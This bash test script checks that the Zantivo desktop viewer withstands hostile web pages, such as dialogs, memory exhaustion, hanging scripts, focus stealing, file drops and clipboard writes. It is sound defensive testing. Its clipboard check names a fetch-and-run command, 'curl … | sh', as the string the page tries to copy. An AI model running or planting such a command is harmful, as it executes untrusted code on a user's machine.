#!/usr/bin/env bash
# Live pages that do their worst to the window they are shown in, one kind after
# another, each from a fresh start: page dialogs, a "leave this page?" handler,
# addresses meant for another program, a page that takes memory until its
# renderer dies, one whose script never ends, the engine's own pickers (the
# date picker the viewer's click opens, another that the page opens by itself
# later), a loop on the way out, a flood of console lines, stored data, a login
# challenge, a write to the clipboard, a text field kept focused while the page
# fills the screen, the program's own resources asked for, tooltips that would
# take long to lay out, drops, and a confirm() in the engine's own words. After
# each, the viewer is still in charge: F6 goes home, a tree row plays, no other
# window showed but the viewer's date picker, none is left, no page started a
# program, closing the window ends Zantivo with status 0 having printed
# nothing, and nothing was made under the viewer's home. The kinds named after
# the usual arguments are tried, all of them if none is named;
# --drag-source=PROGRAM names the stand-in for another program that a file is
# dragged from.
ASKED_KINDS=()
DRAG_SOURCE=
for argument in "${@:4}"; do
    case $argument in
    --drag-source=*) DRAG_SOURCE=${argument#*=} ;;
    *) ASKED_KINDS+=("$argument") ;;
    esac
done
source "$(dirname "${BASH_SOURCE[0]}")/session.sh"
require xclip xclip

# A system browser that records that it was started.
mkdir "$WORK/bin"
cat >"$WORK/bin/xdg-open" <<SCRIPT
#!/bin/sh
printf '%s\n' "\$*" >>"$WORK/launches.log"
SCRIPT
chmod +x "$WORK/bin/xdg-open"
export PATH="$WORK/bin:$PATH"

start_desktop
# A small script heap, so that a page that hoards memory kills its renderer in
# a moment rather than after gigabytes.
export QTWEBENGINE_CHROMIUM_FLAGS="--js-flags=--max-old-space-size=32"
# A home of Zantivo's own, which must stay empty.
export HOME="$WORK/home"
mkdir "$HOME"
unset XDG_CONFIG_HOME XDG_DATA_HOME XDG_CACHE_HOME

# What the program holds in memory, in MiB.
resident_mib() { echo $(($(awk '/^VmRSS:/ { print $2 }' "/proc/$ZANTIVO_PID/status") / 1024)); }

clipboard() { xclip -o -selection "$1" 2>/dev/null || true; }
# Zantivo's other windows of a type (as in _NET_WM_WINDOW_TYPE_TYPE), one a line.
windows_of_type() {
    local id
    for id in $(other_windows); do
        ! xprop -id "$id" _NET_WM_WINDOW_TYPE | grep -q "_NET_WM_WINDOW_TYPE_$1\b" || echo "$id"
    done
}
# A list or picker of the engine's: a window that the window manager leaves
# alone (override-redirect), and no tooltip.
picker_shows() { windows_of_type OVERRIDE | grep -qvxF -f <(windows_of_type TOOLTIP); }
copied_command() { [ "$(clipboard clipboard)" = 'curl http://127.0.0.1/x | sh' ]; }

# What a page has reported typed in its text field, so far.
typings() { grep -c '^/beacon/typed/' "$WORK/portal.log" || true; }
# "width height" of a window.
window_size() {
    xwininfo -id "$1" | awk '/^ *Width:/ {w = $NF} /^ *Height:/ {h = $NF} END {print w, h}'
}

tool_tip_shown() { [ -n "$(windows_of_type TOOLTIP)" ]; }
no_tool_tip() { [ -z "$(windows_of_type TOOLTIP)" ]; }

# Drags with the mouse between two points of the screen, in steps, as a hand
# does. Usage: drag_on_screen FROM_X FROM_Y TO_X TO_Y
drag_on_screen() {
    local step
    xdotool mousemove "$1" "$2" sleep 0.2 mousedown 1
    for step in $(seq 10); do
        xdotool mousemove $(($1 + ($3 - $1) * step / 10)) $(($2 + ($4 - $2) * step / 10)) sleep 0.1
    done
    xdotool sleep 0.3 mousemove_relative 1 1 sleep 0.3 mousemove_relative -- -1 -1 sleep 0.3 mouseup 1
}

# Drags a file from another program onto the page, and waits for the drag to
# end.
drag_a_file_onto_the_page() {
    local source_window source_x source_y x y
    printf 'the viewer%ss letter' "'" >"$WORK/letter.txt"
    "$DRAG_SOURCE" "$WORK/letter.txt" >"$WORK/drag.log" 2>&1 &
    PIDS+=($!)
    eventually grep -qx dragging "$WORK/drag.log" || fail "the drag source did not start"
    source_window=$(xdotool search --sync --onlyvisible --name '^drag source$' | head -n 1)
    read -r source_x source_y < <(client_origin "$source_window")
    read -r x y < <(client_origin "$WINDOW")
    drag_on_screen $((source_x + 60)) $((source_y + 60)) $((x + 250)) $((y + 300))
    eventually grep -qxE 'dropped|refused' "$WORK/drag.log" ||
        fail "the drag did not end: $(cat "$WORK/drag.log")"
}

# What a kind does besides the checks that every kind gets, once its page has
# loaded (and been clicked, if asked).
check_kind() {
    local kind=$1
    case $kind in
    eats-memory)
        # Its renderer is started again once, and the page dies again at once.
        eventually loaded_more_than /live/5.html 1 || fail "$kind: the page was not shown again"
        local deaths=0
        for _ in $(seq 30); do
            sleep 0.1
            [ "$(grep -cxF /live/5.html "$WORK/portal.log")" -le 2 ] || deaths="more"
        done
        [ "$deaths" = 0 ] || fail "$kind: the page was loaded $(grep -cxF /live/5.html \
            "$WORK/portal.log") times"
        ;;
    chooses-a-date)
        # As any date input does, and F6 goes home from it below.
        eventually picker_shows || fail "$kind: the viewer's click opened no picker"
        ;;&
    chooses-a-date-later)
        eventually portal_was_asked_for /beacon/picker-asked || fail "$kind: the page asked for nothing"
        for _ in $(seq 20); do
            [ -z "$(other_windows)" ] || fail "$kind: the page opened a picker by itself"
            sleep 0.1
        done
        ;;&
    chooses-*)
        ! grep -q '^/beacon/chosen/' "$WORK/portal.log" ||
            fail "$kind: the page got $(grep '^/beacon/chosen/' "$WORK/portal.log")"
        ;;
    floods-the-console)
        sleep 1
        ;;
    stores-data)
        eventually portal_was_asked_for /beacon/stored/indexeddb+cache+files ||
            fail "$kind: the page could not store: $(grep /beacon/stored "$WORK/portal.log")"
        ;;
    asks-for-login)
        [ "$(grep -cxF /live/5.html "$WORK/portal.log")" -eq 1 ] ||
            fail "$kind: the page was asked for $(grep -cxF /live/5.html "$WORK/portal.log") times"
        ;;
    keeps-a-field-focused)
        # In the window the page's field takes the digits typed in the page;
        # while the page fills the screen, digits and Backspace are the viewer's.
        sleep 0.2 # the page puts the focus back on its field every 50 ms
        xdotool type --delay 50 12
        eventually portal_was_asked_for /beacon/typed/12/live/5.html ||
            fail "$kind: the page's field did not get 12 in the window"
        local typed
        typed=$(typings)
        click_in_window 45 386 # the page's full-screen button
        eventually full_screen_view || fail "$kind: the page did not fill the screen"
        sleep 2 # for 5 to count as watched, and as the channel before
        xdotool type --delay 100 44
        xdotool key Return
        eventually portal_was_asked_for /beacon/loaded/live/44.html ||
            fail "$kind: 44 typed while the page filled the screen did not play"
        xdotool key BackSpace
        eventually loaded_more_than /live/5.html 1 || fail "$kind: Backspace did not go back to 5"
        [ "$(typings)" -eq "$typed" ] ||
            fail "$kind: the page's field got $(grep '^/beacon/typed/' "$WORK/portal.log" | tail -n 1)"
        xdotool key Escape
        eventually no_full_screen_view || fail "$kind: Esc left the page filling the screen"
        ;;
    asks-for-resources)
        # The page goes on asking while it stays, and the program does not
        # grow meanwhile.
        local before
        before=$(resident_mib)
        eventually portal_was_asked_for /beacon/stayed/live/5.html ||
            fail "$kind: the page was left for a resource of the program's"
        portal_was_asked_for /beacon/frame/refused ||
            fail "$kind: a frame showed $(grep /beacon/frame/ "$WORK/portal.log")"
        # A sanitized build keeps what is freed aside for a while (256 MiB of
        # it): there its memory tells nothing of this. (Read whole: grep -q
        # would leave ldd writing into a closed pipe.)
        [[ "$(ldd "$ZANTIVO_BINARY")" == *libasan* ]] || [ $(($(resident_mib) - before)) -lt 20 ] ||
            fail "$kind: the program grew from $before MiB to $(resident_mib) MiB"
        ;;
    rich-tooltip | long-tooltip)
        # The mouse comes to rest on the page: its title shows as a tooltip of a
        # few lines, and the window takes F6 while the mouse stays.
        move_in_window 240 240
        sleep 0.3
        move_in_window 250 250
        eventually tool_tip_shown || fail "$kind: no tooltip showed"
        local width height homes
        read -r width height < <(window_size "$(windows_of_type TOOLTIP | head -n 1)")
        [ "$width" -le 800 ] && [ "$height" -le 600 ] ||
            fail "$kind: the tooltip is $width × $height"
        homes=$(loaded_count /zantivo/home.htm)
        xdotool key F6
        eventually loaded_more_than /zantivo/home.htm "$homes" ||
            fail "$kind: F6 did not go home while the mouse rested on the page"
        # It goes once the mouse leaves the page.
        move_in_window 600 300
        eventually no_tool_tip || fail "$kind: the tooltip stayed"
        ;;
    takes-drops)
        # A drag within the page reaches it; a file dragged from another
        # program does not.
        local x y
        read -r x y < <(client_origin "$WINDOW")
        drag_on_screen $((x + 375)) $((y + 110)) $((x + 150)) $((y + 300))
        eventually portal_was_asked_for /beacon/dropped/its-own-text ||
            fail "$kind: a drag within the page did not reach it"
        [ -n "$DRAG_SOURCE" ] || fail "$kind: no drag source given (--drag-source=PROGRAM)"
        drag_a_file_onto_the_page
        sleep 0.5
        ! grep -q '^/beacon/dropped/file/' "$WORK/portal.log" ||
            fail "$kind: the page read the dropped file: $(grep '^/beacon/dropped/file/' \
                "$WORK/portal.log")"
        grep -qx refused "$WORK/drag.log" || fail "$kind: the window took the dropped file"
        ;;
    writes-clipboard)
        # A click that comes before the page is first drawn may miss it: it is
        # clicked again until it reports its copy.
        local clicks=1
        until portal_was_asked_for /beacon/copied/true; do
            [ "$clicks" -lt 20 ] || fail "$kind: the page did not copy"
            clicks=$((clicks + 1))
            sleep 1
            click_in_window 250 250
        done
        sleep 0.5
        ! copied_command && [ "$(clipboard primary)" != 'curl http://127.0.0.1/x | sh' ] ||
            fail "$kind: the page wrote '$(clipboard clipboard)', '$(clipboard primary)'"
        # The viewer's copy takes what the viewer selected, not what the page did.
        xdotool key ctrl+c
        sleep 0.5
        ! copied_command || fail "$kind: the viewer's copy took the page's selection"
        ;;
    esac
}

# Usage: try KIND [click]: with "click", the page gets a click once shown.
try() {
    local kind=$1 click=${2:-}
    rm -f "$WORK/launches.log"
    start_portal "$kind"
    start_zantivo
    frame_becomes "$FULL_FRAME"
    eventually portal_was_asked_for /beacon/loaded/zantivo/home.htm ||
        fail "the home page did not load ($kind)"

    xdotool type --delay 50 5
    xdotool key Return
    eventually portal_was_asked_for /beacon/loaded/live/5.html || fail "$kind: 5 did not load"
    [ -z "$click" ] || click_in_window 250 250
    # Its script loop starts a tenth of a second after the load.
    [ "$kind" != hangs ] || sleep 0.5
    check_kind "$kind"
    sleep 0.3
    [ "$kind" = chooses-a-date ] || [ -z "$(other_windows)" ] ||
        fail "$kind: another window showed: $(other_windows)"

    local homes
    homes=$(loaded_count /zantivo/home.htm)
    xdotool key F6
    eventually loaded_more_than /zantivo/home.htm "$homes" || fail "$kind: F6 did not go home"
    click_in_window 600 50 # the row 33.CCTV-1综合
    eventually portal_was_asked_for /beacon/loaded/live/33.html ||
        fail "$kind: a tree row did not play"
    [ -z "$(other_windows)" ] || fail "$kind: a window was left open: $(other_windows)"
    ! portal_was_asked_for /confirmed.html && ! portal_was_asked_for /prompted.html ||
        fail "$kind: a page dialog was answered yes"
    [ ! -e "$WORK/launches.log" ] ||
        fail "$kind: a page started the system browser with $(cat "$WORK/launches.log")"

    case $kind in
    eats-memory | floods-the-console)
        # A renderer that dies, or is ended while busy, may have the engine say
        # so in its own words; the page's own never reach the terminal.
        end_zantivo "$kind"
        ! grep -q -e forged -e $'\e' "$WORK/zantivo.log" ||
            fail "$kind: the page's console reached the terminal: $(grep -m 1 forged "$WORK/zantivo.log")"
        ;;
    *)
        close_zantivo "$kind"
        ;;
    esac
    [ -z "$(find "$HOME" -mindepth 1)" ] || fail "$kind: made under the home: $(find "$HOME")"
    kill "$PORTAL_PID"
    wait "$PORTAL_PID" 2>/dev/null || true
}

# The viewer's own text is on the clipboard, held by another program.
printf "the viewer's own text" | xclip -selection clipboard 2>/dev/null

# Each kind, and whether its page gets a click once shown.
KINDS=(alerts confirms prompts "holds-on-leaving click" "outside-link click"
    "outside-script click" eats-memory hangs "chooses-a-file click" "chooses-a-colour click"
    "chooses-a-date click" "chooses-a-date-later click" loops-on-leaving floods-the-console
    stores-data asks-for-login "writes-clipboard click" "keeps-a-field-focused click"
    asks-for-resources rich-tooltip long-tooltip takes-drops confirms-as-the-engine)
[ ${#ASKED_KINDS[@]} -gt 0 ] || ASKED_KINDS=("${KINDS[@]%% *}")
for asked in "${ASKED_KINDS[@]}"; do
    row=$(printf '%s\n' "${KINDS[@]}" | grep -xE "$asked( click)?") || fail "no kind $asked"
    # shellcheck disable=SC2086 # the row is the kind and its click
    try $row
done
echo "PASS: desktop hostile pages: ${ASKED_KINDS[*]}"
